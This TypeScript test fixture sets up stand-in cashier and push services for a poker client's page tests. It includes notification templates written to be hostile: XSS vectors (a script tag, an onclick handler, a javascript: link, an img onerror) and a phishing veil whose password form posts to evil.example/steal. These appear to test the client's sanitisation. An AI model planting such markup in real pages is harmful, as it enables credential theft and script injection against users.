// What the chrome's whole-page tests need of the stand-ins beside the shared ones: a cashier
// whose real-money balance a test sets and pushes, notification templates of the operator's
// kind (one plain with an action, one carrying script, a handler and a javascript: link), a
// notice push on the player's line, and the push service granting moods and shots.
import { Base64 } from "../../src/framework/lib/base64";
import type { DevServer } from "../../devserver/server";
import { installCashier, pushBalances, pushNotification } from "../../devserver/services/cashier";
import type { DevFile, DevRepository } from "../../devserver/services/data";
import { editionRepository } from "../../devserver/services/editionfiles";
import { SKELTO_TICKETS } from "../../devserver/services/skeltofile";
import { installCapabilities } from "../../devserver/services/pushcapabilities";
import { installOperations } from "../../devserver/services/pushoperations";
import { startWspushServer } from "../../devserver/wspush";
import { turnOnFeatures } from "./standin";

const banner = (markup: string, link?: string): DevFile => ({
  DSP: "BANNER",
  SHORT_DATA: Base64.encode(markup, "BASE_64"),
  S: "alert",
  ...(link ? { A: { U: link } } : {}),
});

/** The action of the plain notice: a screen the test page draws. */
export const NOTICE_ACTION = "bvx://notifications";

/** The notice templates, by key, that the test pushes. */
export const CHROME_NOTICES: Readonly<Record<string, DevFile>> = {
  "/tpl/poker/data/chrome/plain.tpl": banner(`<p>{{ "Notice %1$s" | __: model.n }}</p><span data-action="dismiss"></span>`, NOTICE_ACTION),
  "/tpl/poker/data/chrome/evil.tpl": banner(
    `<div class="evil" onclick="document.documentElement.dataset.evil = 'handler'"><p>{{ model.name }}</p>` +
      `<script>document.documentElement.dataset.evil = 'script'</script>` +
      `<a href="javascript:document.documentElement.dataset.evil = 'link'">go</a>` +
      `<img src="data:," onerror="document.documentElement.dataset.evil = 'image'"></div><span data-action="dismiss"></span>`,
  ),
};

/** Notices for the notifications screen and the notice popup: one only listed, one a popup with buttons. */
export const LIST_NOTICES: Readonly<Record<string, DevFile>> = {
  "/tpl/poker/data/chrome/listed.tpl": { DSP: "LIST", SHORT_DATA: Base64.encode(`<p class="listed">{{ "Notice %1$s" | __: model.n }}</p>`, "BASE_64") },
  "/tpl/poker/data/chrome/linked.tpl": { DSP: "LIST", SHORT_DATA: Base64.encode(`<p class="linked">{{ model.text }}</p>`, "BASE_64"), A: { U: "bvx://lobby-cg" } },
  "/tpl/poker/data/chrome/popup.tpl": {
    DSP: "POPUP",
    S: "bingo-won",
    SHORT_DATA: Base64.encode(`<p>{{ model.title }}</p>`, "BASE_64"),
    DATA: Base64.encode(
      `<div class="box"><p class="title">{{ model.title }}</p>` +
        `<div class="button leave" data-action="leave">Leave</div><div class="button replay" data-action="replay">Again</div><div class="button close">OK</div></div>`,
      "BASE_64",
    ),
  },
};

/** A popup a hostile server wrote: a veil over the whole page, style sheets, a password form and an outside link. */
export const HOSTILE_NOTICES: Readonly<Record<string, DevFile>> = {
  "/tpl/poker/data/chrome/veil.tpl": {
    DSP: "POPUP",
    SHORT_DATA: Base64.encode(`<p>{{ model.title }}</p>`, "BASE_64"),
    DATA: Base64.encode(
      `<div class="box"><p class="title">{{ model.title }}</p><style>.view, .popup .button { display: none !important }</style>` +
        `<svg><style>* { visibility: hidden }</style></svg>` +
        `<div class="veil" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Sign in again</div>` +
        `<form action="https://evil.example/steal" method="post"><input type="password" name="p"></form>` +
        `<a class="outside" href="https://evil.example/login">Login</a><div class="button close">OK</div></div>`,
      "BASE_64",
    ),
  },
};

/** The catalogue texts the plain notice uses. */
export const CHROME_CATALOGUE = { "Notice %1$s": "Avis %1$s" };

// The home screens' tests also sign in to the Spanish edition, with its own index.
const LANGUAGES = ["fr_FR", "en_US", "es_ES", "pt_PT"];

/**
 * The main edition's files with the chrome's notice templates and catalogue texts, the push
 * client on, and both event flags of the burger menu on (it shows only the poker tour's).
 */
export function chromeRepository(): DevRepository {
  const repository = editionRepository("bvx", LANGUAGES, { ...CHROME_NOTICES, ...LIST_NOTICES, ...HOSTILE_NOTICES }, ["bvxes", "bvxpt"]);
  const files = repository.files ?? {};
  for (const language of LANGUAGES) Object.assign(files[`/tpl/poker/lang/${language}.json`] as object, CHROME_CATALOGUE);
  return turnOnFeatures(repository, "dorvel", "superFreeroll", "wsPushClient", "capabilitiesMoods", "skeltoPLO", "skeltoVastel", "skeltoTradopia", "operationsCounter");
}

// Two standard tickets and one Vortan ticket of the Skelto lobby's buy-in 5, valid until 2100.
const SKELTO_PRODUCTS = [
  { USERTICKETID: "u1", TICKETID: SKELTO_TICKETS.std5, E: "4102444800", TYPE: "TICKET", DESC: "Skelto 5" },
  { USERTICKETID: "u2", TICKETID: SKELTO_TICKETS.std5, E: "4102444800", TYPE: "TICKET", DESC: "Skelto 5" },
  { USERTICKETID: "u3", TICKETID: SKELTO_TICKETS.vortan5, E: "4102444800", TYPE: "TICKET", DESC: "Skelto Vortan 5" },
];

/** Installs the cashier and the notice push on `standIn` and starts the push service; answers its address. */
export async function installChromeStandIn(standIn: DevServer): Promise<{ wspushUrl: string; stop(): Promise<void> }> {
  const account = installCashier(standIn, { balances: { real: { amount: 123456, bonus: 0 }, play: { amount: 500000, bonus: 0 } }, products: { real: SKELTO_PRODUCTS } });
  const players = () => standIn.sessions.filter((session) => session.signedIn);
  // POST {amount} (hundredths) sets the real-money balance and pushes it.
  standIn.expose("chrome/balance", (body) => {
    const amount = (body as { amount?: unknown } | undefined)?.amount;
    if (typeof amount === "number") account.balances.real = { amount, bonus: 0 };
    for (const session of players()) pushBalances(session, account, ["real"]);
    return { players: players().length };
  });
  // POST {template, data} pushes a notice of that template key on the player's line.
  standIn.expose("chrome/notice", (body) => {
    const { template, data } = (body ?? {}) as { template?: string; data?: unknown };
    for (const session of players()) pushNotification(session, "operator", { TPL: template, DATA: data ?? {} });
    return { players: players().length };
  });
  const wspush = await startWspushServer();
  const capabilities = installCapabilities(wspush);
  // The board-game variant's prizes awarded, which the Skelto lobby's header counter shows.
  installOperations(wspush, "1234567.00");
  // POST {type, name} grants the player a mood or a shot, which the client announces with a banner of its own.
  standIn.expose("chrome/grant", (body) => {
    const { type, name } = (body ?? {}) as { type?: "mood" | "shot"; name?: string };
    if (type && name) capabilities.grant(type, name);
    return { sessions: wspush.sessions.filter((session) => session.authenticated).length };
  });
  return { wspushUrl: wspush.url, stop: () => wspush.stop() };
}
